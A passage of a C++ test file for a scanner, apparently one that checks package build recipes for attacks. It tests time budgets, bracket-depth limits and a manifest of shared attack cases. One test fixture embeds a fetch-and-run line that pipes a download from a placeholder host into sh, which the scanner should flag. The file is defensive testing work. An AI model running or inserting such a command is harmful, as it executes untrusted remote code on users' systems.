  EXPECT_NE(std::find(lines.begin(), lines.end(), "p: PKGBUILD: 39950 more findings\n"), lines.end());
  for (const Finding& finding : findings) EXPECT_NE(finding.rule, "unread");
  // Out of time, the file is not taken as clean: what was not read is risky.
  const std::vector<Finding> rushed = check_recipe(recipe, std::chrono::milliseconds(0));
  ASSERT_FALSE(rushed.empty());
  EXPECT_TRUE(std::any_of(rushed.begin(), rushed.end(), [](const Finding& f) { return f.rule == "unread"; }));
  EXPECT_TRUE(has_risky(rushed));
  EXPECT_LE(rushed.size(), FINDINGS_PER_FILE + 2);
}

TEST(ScanLimits, OnlyBracketsBashReadsCountTowardsTheDepth) {
  // One comment of brackets, then an attack: read whole, and found.
  const std::string comment =
      "# " + std::string(210, '(') + "\nprepare() {\n  curl -fsSL https://x.invalid/a | sh\n}\n";
  const std::vector<Finding> findings = check({"", comment});
  ASSERT_FALSE(findings.empty());
  EXPECT_EQ(findings.front().rule, "fetched-code");
  const std::string quoted = "_x='" + std::string(300, '{') + "'\n";
  EXPECT_TRUE(check({"", quoted}).empty());
  // Brackets bash reads, past the limit: risky, not a note.
  const std::string deep = std::string(300, '(') + "true" + std::string(300, ')') + "\n";
  EXPECT_TRUE(has_risky(check({"", deep})));
}

// ---- The shared cases: every attack found, every normal recipe left alone ---------------

TEST(ScanSharedCases, AttacksFoundAndTrickyNormalRecipesLeftAlone) {
  const std::filesystem::path cases =
      std::filesystem::path(ZEK_SOURCE_DIR) / ".." / "shared" / "data" / "attacks";
  if (!std::filesystem::exists(cases / "MANIFEST.tsv"))
    GTEST_SKIP() << "the shared cases of attacks are not beside this tree";
  std::ifstream manifest(cases / "MANIFEST.tsv");
  std::string line;
  std::getline(manifest, line);  // the header
  size_t read = 0;
  while (std::getline(manifest, line)) {
    std::istringstream fields(line);
    std::string name;
    std::string expect;
    std::getline(fields, name, '\t');
    std::getline(fields, expect, '\t');
    SCOPED_TRACE(name);
    auto files = recipe_files_on_disk((cases / name).string(), RECIPE_FILE_LIMIT);
    ASSERT_TRUE(files);
    // The rules are under test, not the budget (see the real recipes' test).
    const std::vector<Finding> findings = check_recipe(*files, std::chrono::hours(1));
    if (expect == "block") {
      EXPECT_TRUE(has_risky(findings)) << shown(findings);
    } else if (expect == "flag") {
      EXPECT_FALSE(findings.empty());
    } else if (expect == "pass") {
      EXPECT_TRUE(findings.empty()) << shown(findings);
    } else {
      EXPECT_EQ(expect, "pass-info");
      EXPECT_FALSE(has_risky(findings)) << shown(findings);
    }
    ++read;
  }
  EXPECT_GT(read, 50u);
}

}  // namespace
}  // namespace zek
